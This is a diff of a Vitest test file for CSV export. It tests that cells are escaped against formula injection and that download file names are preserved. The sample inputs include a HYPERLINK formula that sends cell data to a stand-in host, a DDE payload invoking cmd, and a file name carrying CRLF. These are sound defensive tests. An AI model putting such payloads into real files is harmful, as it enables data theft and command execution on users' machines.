@@ -1,5 +1,6 @@
 import { expect, test } from "vitest";
-import { csv } from "./document";
+import { fileName } from "@/framework/base-models/platform/download";
+import { csv, file } from "./document";
 
 test("what others have written is no formula in a spreadsheet", () => {
   const rows = ['=HYPERLINK("https://x.example?"&A1)', "@SUM(A1)", "+cmd|'/c calc'!A1", "-120.50", "+91 98000 00412", "Rent"].map(
@@ -13,4 +14,8 @@ test("what others have written is no formula in a spreadsheet", () => {
     "+91 98000 00412",
     "Rent",
   ]);
+});
+
+test.each(["suppliers.csv", "भुगतान 12.csv", 'a "quoted"\r\nname.csv'])("a file is saved under its name: %j", (name) => {
+  expect(fileName(file(name, "text/csv", "").headers.get("Content-Disposition"))).toBe(name);
 });
